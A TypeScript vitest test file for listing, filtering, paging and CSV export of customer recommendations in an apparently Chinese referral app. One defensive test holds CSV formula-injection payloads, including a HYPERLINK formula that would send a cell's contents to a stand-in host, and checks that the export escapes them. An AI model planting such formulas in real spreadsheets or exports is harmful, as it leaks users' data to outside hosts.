import { CusState } from '@lanli/contract'
import { afterEach, beforeEach, describe, expect, it } from 'vitest'
import { setups, testService, type TestService } from '../../testing/service.js'
import { bulkLimits, listRecommendations, recommendationsCsv, type RecommendationFilter } from './bulk.js'
import { brands } from '../../testing/seeds.js'
import { writeTransaction } from '../../db/writes.js'

let t: TestService
beforeEach(async () => {
  t = await testService(setups.earnings)
})
afterEach(() => t.app.close())

const china = (time: string) => Date.parse(`${time}+08:00`)
const all = { limit: 50, offset: 0 }

/** A recommendation written straight to the table, its region names left to the district (as the seed's). */
function recommendation(
  member: { id: number },
  r: { brand: number; district: number; state: CusState; at: string; name?: string; phone?: string },
): number {
  const catId = r.brand === brands.bath ? 2 : 1
  return Number(
    writeTransaction(t.ctx.db, () =>
      t.ctx.db
        .prepare(
          `INSERT INTO customers (member_id, cus_name, cus_phone, region, district_id, cat_id, brand_id, cus_state,
                                created_at, updated_at)
         VALUES (?, ?, ?, '', ?, ?, ?, ?, ?, ?)`,
        )
        .run(
          member.id,
          r.name ?? '客户',
          r.phone ?? '13700000000',
          r.district,
          catId,
          r.brand,
          r.state,
          china(r.at),
          china(r.at),
        ),
    ).lastInsertRowid,
  )
}

describe('the recommendations in bulk', () => {
  /**
   * Six recommendations: two brands in Beijing, one in 广州, one in 深圳, on days around the edges of a period
   * (the first and last second of a China-time day), one of another member.
   */
  function fixture() {
    const m = t.addMember()
    const other = t.addMember()
    const ids = {
      dongcheng: recommendation(m, {
        brand: brands.floor,
        district: 110101,
        state: CusState.waiting,
        at: '2026-03-01T23:59:59',
        name: '赵一',
      }),
      xicheng: recommendation(m, {
        brand: brands.floor,
        district: 110102,
        state: CusState.handling,
        at: '2026-03-02T00:00:00',
        phone: '13811112222',
      }),
      tianhe: recommendation(m, {
        brand: brands.bath,
        district: 440106,
        state: CusState.signed,
        at: '2026-03-05T23:59:59',
      }),
      haizhu: recommendation(m, {
        brand: brands.bath,
        district: 440105,
        state: CusState.failed,
        at: '2026-03-06T00:00:00',
      }),
      nanshan: recommendation(m, {
        brand: brands.exclusive,
        district: 440305,
        state: CusState.signed,
        at: '2026-03-10T12:00:00',
      }),
      others: recommendation(other, {
        brand: brands.floor,
        district: 110101,
        state: CusState.waiting,
        at: '2026-03-03T09:00:00',
      }),
    }
    return { m, other, ids }
  }

  type Ids = ReturnType<typeof fixture>['ids']
  type Key = keyof Ids

  it.each<[string, RecommendationFilter | ((f: ReturnType<typeof fixture>) => RecommendationFilter), Key[]]>([
    ['no filter: all, newest first', {}, ['nanshan', 'haizhu', 'tianhe', 'others', 'xicheng', 'dongcheng']],
    ['a state', { state: CusState.signed }, ['nanshan', 'tianhe']],
    ['a brand', { brandId: brands.floor }, ['others', 'xicheng', 'dongcheng']],
    ['a province', { regionId: 44 }, ['nanshan', 'haizhu', 'tianhe']],
    ['a city', { regionId: 4401 }, ['haizhu', 'tianhe']],
    ['a district', { regionId: 110102 }, ['xicheng']],
    ['a city with none', { regionId: 4419 }, []],
    ['a period, both days whole', { from: '2026-03-02', to: '2026-03-05' }, ['tianhe', 'others', 'xicheng']],
    ['a period from a day on', { from: '2026-03-06' }, ['nanshan', 'haizhu']],
    ['a period up to a day', { to: '2026-03-01' }, ['dongcheng']],
    ['one day', { from: '2026-03-06', to: '2026-03-06' }, ['haizhu']],
    [
      'state, region and period together',
      { state: CusState.signed, regionId: 44, from: '2026-03-06' },
      ['nanshan'],
    ],
    ['brand and region that never meet', { brandId: brands.bath, regionId: 11 }, []],
    ['a member', (f) => ({ memberId: f.other.id }), ['others']],
    ['a part of a customer name', { keyword: '赵' }, ['dongcheng']],
    ['a part of a customer phone', { keyword: '1111' }, ['xicheng']],
    ['a keyword of LIKE signs, taken as text', { keyword: '%' }, []],
  ])('finds by %s', (_, filter, expected) => {
    const f = fixture()
    const asked = typeof filter === 'function' ? filter(f) : filter
    const { rows, total } = listRecommendations(t.ctx, asked, all)
    expect(rows.map((r) => r.id)).toEqual(expected.map((k) => f.ids[k]))
    expect(total).toBe(expected.length)
  })

  it('pages the list and counts every row the filter finds', () => {
    const { ids } = fixture()
    const page = listRecommendations(t.ctx, { brandId: brands.floor }, { limit: 2, offset: 1 })
    expect(page).toMatchObject({ total: 3, rows: [{ id: ids.xicheng }, { id: ids.dongcheng }] })
  })

  it('reads each row with its names, state and booked commission', () => {
    const { ids, m } = fixture()
    const deal = t.signDeal(m, 288_800, '签约客户')
    const rows = listRecommendations(t.ctx, {}, all).rows
    expect(rows.find((r) => r.id === ids.tianhe)).toMatchObject({
      brandName: '洁雅卫浴',
      catName: '卫浴',
      regionName: '广东省,广州市,天河区',
      cusStateValue: '签约成功',
      memberId: m.id,
      memberAccount: m.account,
      createTime: '2026-03-05 23:59:59',
      commission: '',
    })
    expect(rows.find((r) => r.id === deal)).toMatchObject({ cusName: '签约客户', commission: '2888.00' })
  })

  it.each<[string, RecommendationFilter]>([
    ['an unknown state', { state: 9 as CusState }],
    ['a brand id of 0', { brandId: 0 }],
    ['a region id that is not whole', { regionId: 1.5 }],
    ['a day that does not exist', { from: '2026-02-30' }],
    ['a day not written in full', { to: '2026-3-5' }],
    ['a period that ends before it starts', { from: '2026-03-06', to: '2026-03-05' }],
  ])('refuses %s', (_, filter) => {
    expect(() => listRecommendations(t.ctx, filter, all)).toThrow(/请/)
    expect(() => recommendationsCsv(t.ctx, filter)).toThrow(/请/)
  })
})

describe('the CSV export of recommendations', () => {
  const rowsOf = (csv: string) =>
    csv
      .replace(/^\ufeff/, '')
      .split('\r\n')
      .slice(1, -1)

  it('writes the rows the filter finds, oldest first, as a spreadsheet reads them', () => {
    const m = t.addMember()
    recommendation(m, {
      brand: brands.floor,
      district: 110101,
      state: CusState.waiting,
      at: '2026-03-04T08:00:00',
    })
    const early = recommendation(m, {
      brand: brands.floor,
      district: 110102,
      state: CusState.handling,
      at: '2026-03-03T08:00:00',
      name: '钱二, "小钱"',
    })
    recommendation(m, {
      brand: brands.bath,
      district: 440106,
      state: CusState.waiting,
      at: '2026-03-03T09:00:00',
    })

    const csv = recommendationsCsv(t.ctx, { brandId: brands.floor })

    expect(
      csv.startsWith(
        '\ufeff编号,推荐时间,客户姓名,客户电话,品类,品牌,地区,状态,推荐佣金（元）,会员手机号,会员昵称,最后更新\r\n',
      ),
    ).toBe(true)
    expect(csv.endsWith('\r\n')).toBe(true)
    const rows = rowsOf(csv)
    expect(rows).toHaveLength(2)
    expect(rows[0]).toBe(
      `${early},2026-03-03 08:00:00,"钱二, ""小钱""",13700000000,地板,森林地板,"北京市,市辖区,西城区",处理中,,${m.account},会员1,2026-03-03 08:00:00`,
    )
  })

  it('writes names that look like formulas as text', () => {
    const m = t.addMember()
    const cells: [string, string][] = [
      ['=HYPERLINK("http://x.example/?q="&A1,"点击")', `"'=HYPERLINK(""http://x.example/?q=""&A1,""点击"")"`],
      ['+1+1', "'+1+1"],
      ['-2+3', "'-2+3"],
      ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
      ['\t=1+1', "'\t=1+1"],
      ['王=五', '王=五'],
    ]
    for (const [name] of cells)
      recommendation(m, {
        brand: brands.floor,
        district: 110101,
        state: CusState.waiting,
        at: '2026-03-03T08:00:00',
        name,
      })
    const rows = rowsOf(recommendationsCsv(t.ctx, {}))
    cells.forEach(([, cell], i) => expect(rows[i]).toContain(`,2026-03-03 08:00:00,${cell},13700000000,`))
  })

  it('refuses a filter that finds more rows than one export writes, and writes one that finds exactly that many', () => {
    const m = t.addMember()
    const insert = t.ctx.db.prepare(
      `INSERT INTO customers (member_id, cus_name, cus_phone, region, district_id, cat_id, brand_id, created_at, updated_at)
       VALUES (?, '客户', '13700000000', '', 110101, 1, ?, 0, 0)`,
    )
    writeTransaction(t.ctx.db, () => {
      for (let i = 0; i < bulkLimits.exportRows; i++) insert.run(m.id, brands.floor)
      insert.run(m.id, brands.bath)
    })
    expect(() => recommendationsCsv(t.ctx, {})).toThrow(
      `符合条件的推荐有${bulkLimits.exportRows + 1}条，超过单次导出上限${bulkLimits.exportRows}条，请缩小筛选范围`,
    )
    expect(rowsOf(recommendationsCsv(t.ctx, { brandId: brands.floor }))).toHaveLength(bulkLimits.exportRows)
    // twenty thousand recommendations, each placed in its member's lists as it is written
  }, 60_000)
})
